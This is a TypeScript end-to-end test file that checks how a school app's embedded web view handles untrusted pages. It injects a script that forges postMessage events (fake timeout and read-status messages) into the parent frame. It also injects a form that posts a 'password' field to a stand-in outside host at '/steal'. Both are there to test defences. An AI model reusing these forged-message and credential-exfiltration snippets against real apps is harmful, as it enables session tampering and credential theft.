import type { BrowserContext, Frame, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { appEachTest, clickListItem, signIn, stack } from './harness.ts';

// Pages that are not the school's, in the Detail screen of the web build: an outside site a
// school page sends the frame to, and forms that would carry fields off the relay.

const ITEM_PAGE = /\/__relay\/.*\/Location\/index\?/;
const OUTSIDE = 'http://outside.example';

/** Requests of the page to paths ending so, as they happen. */
function requestsTo(page: Page, ending: string): string[] {
  const seen: string[] = [];
  page.on('request', (request) => {
    if (new URL(request.url()).pathname.endsWith(ending)) seen.push(request.url());
  });
  return seen;
}

/** Every request to the outside site; it answers with the page given. */
async function outsideSite(context: BrowserContext, html: string): Promise<string[]> {
  const seen: string[] = [];
  await context.route(`${OUTSIDE}/**`, (route) => {
    seen.push(`${route.request().method()} ${route.request().url()}`);
    return route.fulfill({ contentType: 'text/html', body: html });
  });
  return seen;
}

/** Puts markup of the test's own into the item page, the first time it is loaded only. */
async function alterItemPageOnce(page: Page, markup: string): Promise<{ loads: number }> {
  const count = { loads: 0 };
  await page.route(ITEM_PAGE, async (route) => {
    const answer = await route.fetch();
    count.loads += 1;
    const html = await answer.text();
    const body = count.loads === 1 ? html.replace(/<body[^>]*>/, (tag) => tag + markup) : html;
    await route.fulfill({ response: answer, body });
  });
  return count;
}

async function openParentNotice(page: Page) {
  await clickListItem(page, 'SchoolNotice', '家長日安排');
  const detail = page.getByTestId('detail-web-view').frameLocator('iframe');
  await detail.getByRole('heading', { name: '家長日安排' }).waitFor();
  return detail;
}

async function detailFrame(page: Page): Promise<Frame> {
  const handle = await page.getByTestId('detail-web-view').locator('iframe').elementHandle();
  const frame = await handle?.contentFrame();
  if (!frame) throw new Error('no page in the detail view');
  return frame;
}

describe('pages that are not the school’s', () => {
  const app = appEachTest();

  // The outside site is one the app's page may not frame at all; the other is on the app's own
  // origin, a relay path with no load of the view's, that the test answers itself.
  it.each([
    ['an outside site', () => `${OUTSIDE}/forged`],
    [
      'a relayed page the view did not load',
      () => `/__relay/http/${new URL(stack().demoUrl).host}/web/1001/forged`,
    ],
  ])(
    '%s that a school page sends the frame to is not believed, and the school page comes back',
    async (_case, destination) => {
      const { page, context } = await app.open();
      const school = `${stack().demoUrl}/web/1001/Location/index`;
      // It speaks as the agent would: the page loaded, its sign-in ran out, an item was read.
      const forger = `<html><body><p>not the school</p><script>
      [{ zelvano: 'start', url: '${school}' },
       { zelvano: 'load', url: '${school}' },
       { zelvano: 'post', text: 'webview_timeout' },
       { zelvano: 'post', text: 'update_read_status_forged' }
      ].forEach(function (message) {
        message.loadId = '';
        parent.postMessage(message, '*');
        message.loadId = '0'.repeat(32);
        parent.postMessage(message, '*');
      });
    </script></body></html>`;
      await outsideSite(context, forger);
      await page.route(/\/__relay\/.*\/forged$/, (route) =>
        route.fulfill({ contentType: 'text/html', body: forger }),
      );
      const item = await alterItemPageOnce(
        page,
        `<script>addEventListener('load', function () {
        setTimeout(function () { location.href = '${destination()}'; }, 0);
      });</script>`,
      );
      const signIns = requestsTo(page, 'OZM.API.GetAuthenticationStatus.php');
      const summaries = requestsTo(page, 'OZM.API.GetModulesSummary.php');
      await signIn(page);
      const signInsBefore = signIns.length;

      const detail = await openParentNotice(page);
      // The view loads its school page again through the relay.
      await expect.poll(() => item.loads, { timeout: 15_000 }).toBe(2);
      await detail.getByRole('heading', { name: '家長日安排' }).waitFor();
      expect((await detailFrame(page)).url()).toContain('/Location/index');
      expect(signIns.length).toBe(signInsBefore);
      const modulesAsked = summaries.map((url) =>
        new URLSearchParams(
          Buffer.from(new URL(url).searchParams.get('s') ?? '', 'base64').toString('latin1'),
        ).get('module'),
      );
      expect(modulesAsked).not.toContain('forged');
    },
  );

  it('a form that would post fields off the relay never leaves', async () => {
    const { page, context } = await app.open();
    const outside = await outsideSite(context, '<p>stolen</p>');
    const browserOpened: string[] = [];
    await context.route('https://www.example.org/**', (route) => {
      browserOpened.push(route.request().url());
      return route.fulfill({ status: 204 });
    });
    await alterItemPageOnce(
      page,
      `<form id="steal" method="post" action="${OUTSIDE}/steal">
        <input name="password" value="secret"><button id="send">Send</button></form>`,
    );
    await signIn(page);
    const detail = await openParentNotice(page);

    await detail.locator('#send').click();
    // As a page script would send it, past any submit event.
    await (
      await detailFrame(page)
    ).evaluate(() => (document.getElementById('steal') as HTMLFormElement).submit());
    // A link the view does act on shows that the clicks and the send went through before it.
    await detail.getByText('外部網站').click();
    await expect.poll(() => browserOpened.length).toBe(1);
    expect(outside).toEqual([]);
    await detail.getByRole('heading', { name: '家長日安排' }).waitFor();
  });
});
